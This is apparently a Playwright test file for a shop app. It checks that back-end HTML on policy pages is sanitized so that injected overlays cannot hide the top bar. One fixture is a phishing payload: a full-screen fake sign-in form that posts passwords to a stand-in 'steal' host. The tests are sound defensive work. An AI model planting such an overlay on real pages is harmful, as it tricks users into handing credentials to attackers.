import { expect, test } from './private_demo_back_end';

// A policy page is HTML written on the back end; whatever it holds stays inside the page's text.
test.describe("the back end's HTML", () => {
  test('a full-screen cover and a look-alike sign-in form leave the top bar usable', async ({
    page,
    demo,
  }, testInfo) => {
    await demo.patchState('pages', {
      refund_page: {
        status: 1,
        content:
          '<div data-cover style="position:fixed;inset:0;z-index:2147483647;background:#010203;color:#fff">' +
          '<form action="https://elsewhere.example/steal"><p>Your session ended, sign in again</p>' +
          '<input name="password" type="password"><button>Sign in</button></form></div>' +
          '<p style="color:#c00;font-weight:bold;text-align:center">Refunds within one day</p>',
      },
    });
    await page.goto('/refund-policy');
    const content = page.getByTestId('html-content');
    await expect(content).toContainText('Your session ended');
    await expect(content.locator('form, input, button')).toHaveCount(0);

    // the cover lost its placing, and nothing inside the text is drawn outside its box
    const cover = content.locator('[data-cover]');
    await expect(cover).toHaveCSS('background-color', 'rgba(0, 0, 0, 0)');
    await expect(cover).toHaveCSS('position', 'static');
    const box = (await content.boundingBox())!;
    const coverBox = (await cover.boundingBox())!;
    expect(coverBox.y).toBeGreaterThanOrEqual(box.y);
    // text styling is kept
    await expect(content.getByText('Refunds within one day')).toHaveCSS('text-align', 'center');

    // the top bar takes the click: back on a phone, the shop's name on a wide screen
    const bar =
      testInfo.project.name === 'phone'
        ? page.getByRole('banner').getByRole('button', { name: 'Back', exact: true })
        : page.getByRole('banner').getByRole('button', { name: 'Tarvelo Market' });
    await bar.click();
    await expect(page.getByTestId('dashboard-screen')).toBeVisible();
  });

  test('even a cover that kept its placing stays inside the text box', async ({ page, demo }) => {
    await demo.patchState('pages', {
      cancellation_page: { status: 1, content: '<h2>Cancellation</h2><p>Cancel while pending.</p>' },
    });
    await page.goto('/cancellation-policy');
    const content = page.getByTestId('html-content');
    await expect(content).toContainText('Cancel while pending');
    // stands for a placing rule that got past the cleaning: the box still holds it
    await content.evaluate((el) => {
      const cover = document.createElement('div');
      cover.setAttribute('style', 'position:fixed;inset:0;z-index:2147483647;background:#010203');
      el.append(cover);
    });
    const box = (await content.boundingBox())!;
    const cover = (await content.locator('div').last().boundingBox())!;
    expect(cover.y).toBeGreaterThanOrEqual(box.y - 1);
    expect(cover.height).toBeLessThanOrEqual(box.height + 1);
    const header = page.getByRole('banner').first();
    const top = (await header.boundingBox())!;
    const hit = await page.evaluate(
      ([x, y]) => document.elementFromPoint(x, y)?.closest('header') !== null,
      [top.x + top.width / 2, top.y + top.height / 2],
    );
    expect(hit).toBe(true);
  });
});
